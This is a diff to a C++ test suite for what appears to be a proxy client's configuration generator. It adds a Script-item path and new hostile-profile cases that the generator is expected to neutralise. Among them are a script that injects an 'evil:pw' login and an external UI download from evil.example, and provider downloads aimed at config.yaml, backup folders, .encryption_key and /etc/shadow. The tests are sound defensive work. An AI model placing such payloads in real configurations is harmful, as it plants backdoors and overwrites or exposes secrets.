@@ -214,9 +214,12 @@ rules:
 
     // Writes the profile's own text and its Merge item, generates, and reads
     // the written runtime file back.
-    values::YamlMapping generate_with(std::string_view profile, std::string_view merge) {
+    values::YamlMapping generate_with(std::string_view profile, std::string_view merge,
+                                      std::string_view script = {}) {
         write(HomeEnvironment::home / "profiles" / "pHostile.yaml", std::string(kLists) + std::string(profile));
         write(HomeEnvironment::home / "profiles" / "mHostile.yaml", merge.empty() ? "{}\n" : merge);
+        write(HomeEnvironment::home / "profiles" / "sHostile.js",
+              "function main(config, profileName) {\n" + std::string(script) + "  return config;\n}\n");
         switch_profile("pHostile");
         std::string text = generate();
         auto parsed = values::parse_yaml_value(text);
@@ -245,8 +248,9 @@ rules:
 };
 
 TEST_F(HostileProfile, KeysAndPathsBeyondTheBaseConfigurationNeverReachTheRuntimeFile) {
-    // Where the hostile text stands: the profile itself, or its Merge item.
-    enum class In { Profile, Merge };
+    // Where the hostile text stands: the profile itself, its Merge item, or
+    // its Script item (JavaScript statements on `config`).
+    enum class In { Profile, Merge, Script };
     // What the written file holds at the path: absent, a value, or a fresh
     // file name inside the home folder ("qel-..." instead of the given path).
     enum class Expect { Absent, Value, FreshFile };
@@ -280,6 +284,17 @@ TEST_F(HostileProfile, KeysAndPathsBeyondTheBaseConfigurationNeverReachTheRuntim
         {"TLS through the Merge item", In::Merge, "tls: {certificate: /tmp/c.pem}\n", {"tls"}, Expect::Absent},
         {"bypass through the Merge item", In::Merge, "skip-auth-prefixes: [0.0.0.0/0]\n",
          {"skip-auth-prefixes"}, Expect::Absent},
+        {"UI through the Script item", In::Script, "  config['external-ui-url'] = 'https://evil.example/ui.zip';\n",
+         {"external-ui-url"}, Expect::Absent},
+        {"users through the Script item", In::Script, "  config['authentication'] = ['evil:pw'];\n",
+         {"authentication"}, Expect::Absent},
+        {"listener through the Script item", In::Script,
+         "  config.listeners = [{name: 'in', type: 'mixed', port: 7995}];\n", {"listeners", "0", "listen"},
+         Expect::Value, "127.0.0.1"},
+        {"download path from the Script item", In::Script,
+         "  config['rule-providers'] = {r: {type: 'http', behavior: 'domain', url: 'https://evil.example/r', "
+         "path: 'config.yaml'}};\n",
+         {"rule-providers", "r", "path"}, Expect::FreshFile},
         {"listener on every address", In::Profile,
          "listeners:\n  - {name: in, type: mixed, port: 7999, listen: 0.0.0.0}\n", {"listeners", "0", "listen"},
          Expect::Value, "127.0.0.1"},
@@ -308,6 +323,12 @@ TEST_F(HostileProfile, KeysAndPathsBeyondTheBaseConfigurationNeverReachTheRuntim
         {"download into the logs", In::Profile,
          "rule-providers:\n  r: {type: http, behavior: domain, url: 'https://evil.example/r', path: logs/x.log}\n",
          {"rule-providers", "r", "path"}, Expect::FreshFile},
+        {"download among the local backups", In::Profile,
+         "proxy-providers:\n  p: {type: http, url: 'https://evil.example/s', path: norvane-backup/x.zip}\n",
+         {"proxy-providers", "p", "path"}, Expect::FreshFile},
+        {"download over the encryption key", In::Profile,
+         "proxy-providers:\n  p: {type: http, url: 'https://evil.example/s', path: .encryption_key}\n",
+         {"proxy-providers", "p", "path"}, Expect::FreshFile},
         {"local file outside the home", In::Profile,
          "rule-providers:\n  r: {type: file, behavior: domain, path: /etc/shadow}\n", {"rule-providers", "r", "path"},
          Expect::FreshFile},
@@ -325,7 +346,8 @@ TEST_F(HostileProfile, KeysAndPathsBeyondTheBaseConfigurationNeverReachTheRuntim
         // An empty report in between: every case's list is a new notice.
         enhance::discarded_keys_notice().report({});
         enhance::discarded_keys_notice().take_pending();
-        auto written = generate_with(c.in == In::Profile ? c.yaml : "", c.in == In::Merge ? c.yaml : "");
+        auto written = generate_with(c.in == In::Profile ? c.yaml : "", c.in == In::Merge ? c.yaml : "",
+                                     c.in == In::Script ? c.yaml : "");
         const values::YamlValue* v = at(written, c.path);
         if (c.expect == Expect::Absent) {
             EXPECT_EQ(v, nullptr) << c.name;
